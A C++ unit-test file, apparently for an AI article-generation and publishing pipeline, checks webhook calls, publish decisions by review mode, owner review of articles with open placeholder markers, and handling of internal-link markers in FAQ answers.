    EXPECT_EQ(hooks[0].header("X-Brief").value_or(""), "{\"angle\":\"x\"}");
    EXPECT_EQ(hooks[0].header("X-Two").value_or(""), "a:b");
    EXPECT_EQ(hooks[0].body, "");
    ASSERT_EQ(sends.size(), 1u);
    EXPECT_EQ(sends[0].method, "POST");
    EXPECT_EQ(sends[0].body, "{\"c\":\"hooked\"}");
    EXPECT_EQ(sends[0].header("Content-Type").value_or(""), "application/json");
    ASSERT_EQ(puts.size(), 1u);
    EXPECT_EQ(puts[0].body, "{}");
    EXPECT_EQ(rows("SELECT meta_title FROM articles").at(0)["meta_title"], "From hook");

    expect_line("✓ Hook (", "s) — HTTP 200 OK");
    expect_line("✓ Send (", "s) — HTTP 200 OK");
    expect_line("✗ Missing (",
                "s): " + base + "/missing answered 404 Not Found: " + std::string(200, 'n'));
    expect_line("✗ File (", "s): Only http and https addresses can be called");
    expect_line("✗ Smuggle (", "s): The header X-Evil holds a line break");
    expect_line("✗ Empty (", "s): This step has no URL");
    expect_line("✗ Huge (", "s): The answer of 127.0.0.1 is larger than 32 MiB.");
}

TEST_F(ArticleRun, PublishDecisionFollowsStatusModeAndAutoPublish) {
    struct Case {
        std::string status, site_mode, auto_publish;
        bool expected;
    };
    const std::vector<Case> cases = {
        {"pending_approval", "autopilot", "1", false},
        {"approved", "draft", "1", false},
        {"approved", "autopilot", "", true},
        {"approved", "smart", "1", true},
        {"approved", "smart", "true", false},
        {"approved", "", "yes", false},
        {"approved", "bogus", "1", true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.status + "/" + c.site_mode + "/" + c.auto_publish);
        sql("UPDATE briefs SET status=?1 WHERE id=?2", {c.status, brief});
        sql("UPDATE sites SET settings=?1 WHERE id=?2",
            {Json{{"review_mode", c.site_mode}}.dump(), site});
        set("auto_publish", c.auto_publish);
        EXPECT_EQ(publish_decision(*db, brief), c.expected);
    }
    sql("PRAGMA foreign_keys=OFF");
    sql("UPDATE briefs SET status='approved', site_id=999 WHERE id=?1", {brief});
    EXPECT_FALSE(publish_decision(*db, brief));
}

} // namespace
} // namespace qv

namespace qv {
namespace {

using testing::passing_article;

// An open "[[ ]]" marker stands for a fact only the owner can give: whatever the review mode and
// the autopilot's on-fail action say, such an article waits for the owner.
TEST_F(ArticleRun, AnArticleWithAnOpenMarkerWaitsForTheOwnerInEveryMode) {
    ASSERT_TRUE(save_pipeline(*db, "article", std::nullopt,
                              read_steps(Json::array({{{"id", "w"}, {"type", "write"}}})))
                    .ok());
    set("autopilot_rewrites", "0");
    set("autopilot_on_fail", "publish");
    const auto with_marker = [](std::string answer) {
        Json written = Json::parse(answer);
        written["content"] = written["content"].get<std::string>() +
                             "<p>It costs [[PLACEHOLDER: the shop's price]] today.</p>";
        return written.dump();
    };
    const struct {
        const char* mode;
        std::string answer;
    } cases[] = {
        {"smart", with_marker(passing_article())},
        {"autopilot", with_marker(passing_article())},
        {"autopilot", with_marker(written_article())}, // fails the checks, on-fail "publish"
        {"draft", with_marker(passing_article())},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.mode);
        sql("UPDATE sites SET settings=?1 WHERE id=?2",
            {Json{{"review_mode", c.mode}}.dump(), site});
        const BriefId own(sql("INSERT INTO briefs (site_id, title, focus_keyword, "
                              "secondary_keywords) VALUES (?1, 'Coffee grinders', "
                              "'best coffee grinder', '[\"burr\"]')",
                              {site}));
        fake.on("POST", "/v1/messages", anthropic_says(c.answer));
        auto outcome = generate_article(*db, own, std::nullopt);
        ASSERT_TRUE(outcome.ok()) << outcome.error();
        const Json b = rows("SELECT * FROM briefs WHERE id=?1", {own}).at(0);
        EXPECT_EQ(b["status"], "pending_approval");
        EXPECT_TRUE(b["approved_at"].is_null());
        EXPECT_FALSE(publish_decision(*db, own));
        EXPECT_FALSE(rows("SELECT id FROM logs WHERE brief_id=?1 AND message=?2",
                          {own, "1 open [[ ]] marker(s) in the article (for example "
                                "[[PLACEHOLDER: the shop's price]]) -> waiting for your review, "
                                "not published"})
                         .empty());
    }
}

// The links pass runs over the article the run has just stored: the writer's markers stay in the
// body, where the site's receiver turns them into links, and those in the FAQ leave only their
// anchor text.
TEST_F(ArticleRun, InternalLinkMarkersStayInTheBodyAndLeaveTheFaq) {
    ASSERT_TRUE(save_pipeline(*db, "article", std::nullopt,
                              read_steps(Json::array({{{"id", "w"}, {"type", "write"}}})))
                    .ok());
    Json written = Json::parse(written_article());
    written["content"] = written["content"].get<std::string>() +
                         "<p>Read about [INTERNAL_LINK: burr grinders | grinder types] and "
                         "[INTERNAL_LINK:hand mills] first.</p>";
    written["faq_items"] = Json::array(
        {{{"question", "Why?"}, {"answer", "Use [INTERNAL_LINK: hand mills | hand mill] daily."}}});
    fake.on("POST", "/v1/messages", anthropic_says(written.dump()));
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_TRUE(outcome.ok()) << outcome.error();
    const Json article = rows("SELECT id, content, faq_items FROM articles").at(0);
    EXPECT_NE(article["content"].get<std::string>().find(
                  "<p>Read about [INTERNAL_LINK: burr grinders | grinder types] and "
                  "[INTERNAL_LINK:hand mills] first.</p>"),
              std::string::npos)
        << article["content"];
    EXPECT_EQ(article["faq_items"], R"([{"answer":"Use hand mills daily.","question":"Why?"}])");
    EXPECT_EQ(rows("SELECT id FROM logs WHERE message=?1",
                   {"article " + std::to_string(article["id"].get<int64_t>()) +
                    ": internal link placeholders removed from the FAQ (they belong in the "
                    "article body)"})
                  .size(),
              1u);
}

} // namespace
} // namespace qv
